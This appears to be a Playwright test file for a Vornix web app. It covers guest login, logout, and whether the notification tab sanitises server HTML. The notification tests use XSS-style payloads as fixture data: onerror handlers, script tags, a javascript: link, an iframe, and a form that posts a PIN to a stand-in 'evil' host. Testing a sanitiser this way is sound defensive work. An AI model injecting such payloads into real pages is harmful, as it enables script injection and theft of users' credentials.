/*
 * Checks the main page from the outside: the guest home, the profile tab with its logout, and the
 * notification tab with server HTML that must lose its active parts. The tests finish by expecting
 * pageErrors to be empty, apart from one picture that cannot load. In the notification tests the
 * refusals caused by the sanitiser's own parsing have to be taken out of the shared lists before
 * that last check.
 */
import type { Page } from 'playwright-core';
import { expect, test } from './support/test';
import { visiblePage, waitForLocation } from './support/appPage';
import { logInToHome } from './support/memberLogin';

/**
 * Hostile server HTML is refused by the content security policy too, when the sanitiser parses it; the
 * test takes those refusals (and the browser's console lines about them), so that only refusals from
 * anywhere else fail it.
 */
function takeSanitiserRefusals(
  sanitiserScript: string,
  policyViolations: string[],
  pageErrors: string[],
): void {
  // A line is put down to the sanitiser when it names the sanitiser's script.
  const fromSanitiser = (line: string) => line.includes(sanitiserScript);
  expect(policyViolations.filter((violation) => !fromSanitiser(violation))).toEqual([]);
  // The list belongs to the caller, so it is emptied in place; a new array would leave the old
  // entries where others read them.
  policyViolations.length = 0;
  // Both conditions must hold for an error to be dropped, so an ordinary exception thrown inside
  // the sanitiser's script stays in the list and fails the test.
  const others = pageErrors.filter(
    (error) => !(fromSanitiser(error) && error.includes('Content Security Policy')),
  );
  // Replaces the content but keeps the array, because the tests read the same pageErrors right
  // after this call.
  pageErrors.splice(0, pageErrors.length, ...others);
}

/** The main page's bottom bar item with that label. */
const barItem = (page: Page, label: string) =>
  visiblePage(page).locator('nav').getByRole('button', { name: label, exact: true });

/** The tab page in view on the main page. */
const shownTab = (page: Page) => visiblePage(page).locator('section[data-tab]:not([inert])');

test('a fresh start shows the guest home, whose login button leads to the login page', async ({
  page,
  pageErrors,
  appUrl,
  devApi,
}) => {
  await page.goto(appUrl);
  await waitForLocation(page, '/home-unauthorized');
  const guestHome = visiblePage(page);

  await guestHome.getByRole('heading', { name: 'Hello Guest' }).waitFor();
  await guestHome.getByText('Welcome to Vornix!').first().waitFor();
  expect(await guestHome.getByRole('tab').count()).toBeGreaterThan(0);
  // The guest home has to load its games with one request, not one for each render.
  expect(await devApi.requests('/game/get-game-dashboard-unthorized')).toHaveLength(1);

  await guestHome.getByRole('button', { name: 'LOGIN NOW' }).tap();
  await waitForLocation(page, '/');
  expect(pageErrors).toEqual([]);
});

test('the member walks the profile tab and logs out back to the login page, for good', async ({
  page,
  pageErrors,
  appUrl,
  devApi,
}) => {
  await logInToHome(page, appUrl, devApi);
  await barItem(page, 'Profile').tap();
  const profile = shownTab(page);
  await profile.getByText('Demo Member').waitFor();
  await profile.getByText('Change Password').waitFor();
  // Matches a line such as "Version 1.2.3 + ..." whatever the numbers are.
  expect(await profile.getByText(/^Version \S+ \+ /).count()).toBe(1);

  await profile.getByRole('button', { name: 'Logout' }).tap();
  const confirm = page.getByRole('dialog');
  await confirm.getByText('Are you sure you want to logout?').waitFor();
  await confirm.getByRole('button', { name: 'Ok' }).tap();
  await page.getByRole('dialog').getByRole('heading', { name: 'Success' }).waitFor();
  expect(await devApi.requests('/logout')).toHaveLength(1);
  await page.getByRole('dialog').getByRole('button', { name: 'Ok' }).tap();

  await waitForLocation(page, '/');
  expect(await page.getByRole('dialog').count()).toBe(0);
  // The login is forgotten: a new start is a guest's.
  await page.reload();
  await waitForLocation(page, '/home-unauthorized');
  expect(pageErrors).toEqual([]);
});

test("the notification tab draws only the safe part of the server's HTML and marks a read row", async ({
  page,
  pageErrors,
  policyViolations,
  builtScripts,
  appUrl,
  devApi,
}) => {
  // The image's error handler and the script both set the same flag on the window, so one look at
  // it tells whether either of them ran.
  const list = [
    {
      id: 41,
      title: 'Weekend bonus',
      content:
        '<p>Claim <b>now</b><img src="x" onerror="window.__hacked = true"><script>window.__hacked = true</script></p>',
      param_data: {},
      created_at: '2024-05-01 09:00:00',
      read: 0,
    },
  ];
  await devApi.script({ path: '/user/notification-list', body: { status: true, list } });
  // This answer still has read at 0, so it cannot be what removes the unread dot later; the app
  // has to mark the row itself.
  await devApi.script({ path: '/user/read-notification', body: { status: true, list } });
  await logInToHome(page, appUrl, devApi);

  await barItem(page, 'Notification').tap();
  const tab = shownTab(page);
  const row = tab.getByRole('button', { name: /Weekend bonus/ });
  await row.waitFor();
  // The bold element must survive: a row that showed the HTML as plain text would have none.
  expect(await row.locator('b').textContent()).toBe('now');
  expect(await row.locator('script, [onerror]').count()).toBe(0);
  expect(await page.evaluate(() => (window as { __hacked?: boolean }).__hacked)).toBeUndefined();
  expect(await row.getByTestId('unread-dot').count()).toBe(1);

  await row.tap();
  await waitForLocation(page, '/notification-detail');
  await visiblePage(page).getByRole('heading', { name: 'Weekend bonus' }).waitFor();
  await visiblePage(page).getByRole('button', { name: 'Back' }).tap();
  await waitForLocation(page, '/main-home');
  expect(await row.getByTestId('unread-dot').count()).toBe(0);
  // This has to come before the next check, which would otherwise fail on the browser's console
  // lines about the sanitiser.
  takeSanitiserRefusals(builtScripts.sanitiser, policyViolations, pageErrors);
  expect(pageErrors).toEqual([]);
});

test('a notification with a style block, a form and inline handlers shows its text and changes nothing else', async ({
  page,
  pageErrors,
  policyViolations,
  builtScripts,
  appUrl,
  devApi,
}) => {
  // Each piece could change something outside the row if it survived: the style block hides the
  // bottom bar and colours the body, the fixed paragraph covers the screen, the form and the frame
  // reach another host, and the handlers and the script link set the flag.
  const content =
    '<style>nav{display:none!important} body{background:red}</style>' +
    '<p style="position:fixed;inset:0" class="x">Win <b>RM 5</b></p>' +
    '<form action="https://evil.vornix.test/steal" target="_top"><input name="pin"><button>Send</button></form>' +
    '<img src="https://cdn.vornix.test/a.png" alt="prize" onerror="window.__hacked = true">' +
    '<img src="data:image/png;base64,AAAA"><iframe src="https://evil.vornix.test"></iframe>' +
    '<a href="javascript:window.__hacked = true">one</a><a href="https://vornix.test/terms" target="_top">two</a>';
  const list = [
    { id: 42, title: 'Styled', content, param_data: {}, created_at: '2024-05-01 09:00:00', read: 0 },
  ];
  await devApi.script({ path: '/user/notification-list', body: { status: true, list } });
  await logInToHome(page, appUrl, devApi);
  const bar = visiblePage(page).locator('nav');
  // Measured before the notification is drawn, for comparison afterwards. A hidden bar would have
  // no box at all, and a moved one a different box.
  const barBefore = await bar.boundingBox();

  await barItem(page, 'Notification').tap();
  const row = shownTab(page).getByRole('button', { name: /Styled/ });
  await row.getByText('Win').waitFor();
  // Goes from the paragraph up to its parent to compare everything that is left. The form is
  // reduced to the text "Send", the style block, the input and the frame are gone, the image with
  // inline data keeps its tag but no source, and the script link keeps its text but no target
  // address.
  expect(await row.locator('p', { hasText: 'Win' }).locator('xpath=..').innerHTML()).toBe(
    '<p>Win <b>RM 5</b></p>Send<img src="https://cdn.vornix.test/a.png" alt="prize"><img>' +
      '<a>one</a><a href="https://vornix.test/terms">two</a>',
  );
  expect(await bar.boundingBox()).toEqual(barBefore);
  // The browser reports computed colours in this form, so this is the red of the style block.
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(255, 0, 0)',
  );
  expect(await page.evaluate(() => (window as { __hacked?: boolean }).__hacked)).toBeUndefined();
  takeSanitiserRefusals(builtScripts.sanitiser, policyViolations, pageErrors);
  // The notification's own picture lives on a host no test can reach; nothing else may fail.
  expect(pageErrors.filter((error) => !error.includes('https://cdn.vornix.test/a.png'))).toEqual([]);
});
